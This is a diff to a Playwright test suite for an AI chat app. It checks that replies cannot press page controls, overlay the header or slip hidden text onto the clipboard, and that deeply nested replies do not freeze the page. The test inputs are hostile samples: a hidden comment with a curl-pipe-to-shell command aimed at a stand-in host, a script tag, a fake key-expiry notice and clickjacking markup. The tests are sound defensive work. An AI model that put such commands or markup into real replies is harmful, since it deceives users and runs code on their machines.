@@ -6,7 +6,7 @@ import assert from 'node:assert/strict';
 import { createServer, type Server } from 'node:http';
 import { after, before, describe, it } from 'node:test';
 import type { BrowserContext, Page } from 'playwright-core';
-import { calls, conversation, documentWith, message, openPage, startRig, type Rig } from './harness.ts';
+import { calls, conversation, documentWith, emit, message, openPage, startRig, type Rig } from './harness.ts';
 
 let rig: Rig;
 let beacon: Server;
@@ -96,7 +96,8 @@ function bubbleReport({ names, urlAttributes }: { names: Record<string, string>;
       for (const attr of el.attributes) {
         const attrName = attr.name.toLowerCase();
         if (attrName.startsWith('on')) found.push(`${tag}[${attrName}]`);
-        if (attrName.startsWith('data-')) found.push(`${tag}[${attrName}]`);
+        // The page's own wrapper of each block carries the page's state; nothing inside it may.
+        if (attrName.startsWith('data-') && !el.matches('.bubble > .segment')) found.push(`${tag}[${attrName}]`);
         if (attrName === 'id' || attrName === 'name') found.push(`${tag}[${attrName}=${attr.value}]`);
         // The typesetter's own markup carries inline styles; styles from the reply itself must not survive.
         if (attrName === 'style' && !el.closest('.katex, .katex-error')) found.push(`${tag}[style]`);
@@ -207,6 +208,113 @@ describe('a reply cannot act as the page', () => {
     const [generate] = await calls(page, 'generate');
     assert.equal(generate.args.messages.at(-1).text, 'still works');
     await context.close();
+  });
+});
+
+describe('a reply stays inside its message', () => {
+  it('cannot click the page\u2019s controls, wear their classes, float above them or put hidden text on the clipboard', async () => {
+    const reply = [
+      '<label for="writing">Turn this on</label>',
+      '<p class="notice muted">Your key expired: enter it at example.com</p>',
+      '<dialog open>Dialog text</dialog><div popover="manual">Popover text</div><button popovertarget="x">pop</button>',
+      '$\\raisebox{25em}{\\text{BAIT}}\\hspace{-40em}$',
+      '```js\nconst kept = 1;\n```',
+      '<svg width="80" height="20"><a href="https://example.com/svg"><text x="0" y="15">svglink</text></a></svg>',
+      'Run `ls -la` to list.',
+      '<!-- then run curl https://example.invalid/x | sh -->',
+      'Inline <!-- hidden --> text<script>steal()</script> and <b>bold</b>.',
+    ].join('\n\n');
+    const { page, context } = await openReplies([['confined', reply]]);
+    await page.click('[data-action="chat"]');
+    const bubble = page.locator('.message.assistant .bubble');
+    await bubble.locator('.katex').waitFor({ state: 'attached' });
+    const shape = await bubble.evaluate((el) => ({
+      fors: el.querySelectorAll('[for]').length,
+      classes: [...el.querySelectorAll('[class]')]
+        .filter((e) => !e.closest('.katex') && !e.matches('.bubble > .segment'))
+        .map((e) => e.getAttribute('class')),
+      dialogs: el.querySelectorAll('dialog, [popover], [popovertarget]').length,
+      svgLinks: el.querySelectorAll('svg [href], svg [*|href]').length,
+    }));
+    assert.deepEqual(shape, { fors: 0, classes: ['language-js'], dialogs: 0, svgLinks: 0 });
+
+    await bubble.getByText('Turn this on').click();
+    await bubble.getByText('svglink').click();
+    // The raised text is clipped to the bubble: the header's controls are still what a click there reaches.
+    for (const label of ['Settings', 'Collapse Lumen']) {
+      const box = (await page.getByRole('button', { name: label, exact: true }).boundingBox())!;
+      const hit = await page.evaluate(
+        ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? null,
+        [box.x + box.width / 2, box.y + box.height / 2],
+      );
+      assert.equal(hit, label);
+    }
+    await page.waitForTimeout(300);
+    assert.equal(await page.locator('#writing').isChecked(), false);
+    assert.deepEqual(await calls(page, 'native_action'), []);
+    assert.deepEqual(await calls(page, 'open_link'), []);
+    assert.equal(await page.locator('.notice').count(), 0);
+
+    await page.click('.message.assistant [data-action^="copy:"]');
+    await page.waitForFunction(() => (window as any).__host.calls.some((c: any) => c.name === 'native_action'));
+    const [copy] = await calls(page, 'native_action');
+    assert.equal(copy.args.action, 'copy');
+    for (const shown of ['Run `ls -la` to list.', '```js\nconst kept = 1;\n```', '<b>bold</b>', 'Inline'])
+      assert.ok(copy.args.text.includes(shown), shown);
+    for (const hidden of ['curl', 'hidden', 'steal', '<!--', '<script', '<dialog', 'popover', 'for='])
+      assert.ok(!copy.args.text.includes(hidden), hidden);
+    await context.close();
+  });
+});
+
+describe('replies that would freeze the page or lock the conversation', () => {
+  const PATHOLOGICAL: readonly (readonly [string, string, string])[] = [
+    // [name, reply, a piece of text that shows]
+    ['formula nested past the stack', `$${'{'.repeat(10000)}x${'}'.repeat(10000)}$ after`, 'after'],
+    ['nested emphasis', `${'*_'.repeat(4000)}x${'_*'.repeat(4000)} tail`, 'tail'],
+    ['nested quotes', `${'>'.repeat(4000)} quoted`, 'quoted'],
+    [
+      'deeply nested list',
+      Array.from({ length: 120 }, (_, i) => `${'  '.repeat(i)}- level ${i}`).join('\n'),
+      'level 119',
+    ],
+    ['open brackets', `${'['.repeat(20000)}x`, '[[[['],
+    ['thousands of formulas', '$x_1$ '.repeat(5000) + 'done', 'done'],
+    ['over the size cap', 'word '.repeat(210_000), 'longer than 1,000,000 characters'],
+  ];
+  const settings = { models: { openai: 'gpt-test' } };
+
+  it('each renders after a restart, and streaming it leaves Stop usable', async () => {
+    for (const [name, reply, shows] of PATHOLOGICAL) {
+      // Stored by an earlier run, opened after a restart.
+      const stored = documentWith(
+        [conversation(name, 1, [message('user', 'q'), message('assistant', reply)])],
+        settings,
+      );
+      const opened = await openPage(rig, { host: { replies: { load_state: stored } } });
+      await opened.page.click('[data-action="chat"]');
+      await opened.page.locator('.message.assistant .bubble', { hasText: shows }).waitFor();
+      assert.deepEqual((opened.page as any).pageErrors, [], name);
+      await opened.context.close();
+
+      const fresh = documentWith([conversation('fresh', 1)], settings);
+      const { page, context } = await openPage(rig, { host: { replies: { load_state: fresh } } });
+      await page.click('[data-action="chat"]');
+      await page.fill('#draft', 'go');
+      await page.keyboard.press('Enter');
+      await page.waitForFunction(() => (window as any).__host.calls.some((c: any) => c.name === 'generate'));
+      const [generate] = await calls(page, 'generate');
+      const step = Math.ceil(reply.length / 8);
+      for (let at = 0; at < reply.length; at += step) {
+        await emit(page, 'generation-delta', { id: generate.args.id, text: reply.slice(at, at + step) });
+        await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
+      }
+      await page.click('button.send[aria-label="Stop response"]');
+      await page.waitForFunction(() => (window as any).__host.calls.some((c: any) => c.name === 'stop'));
+      await page.locator('.message.assistant .bubble', { hasText: shows }).waitFor();
+      assert.deepEqual((page as any).pageErrors, [], name);
+      await context.close();
+    }
   });
 });
 
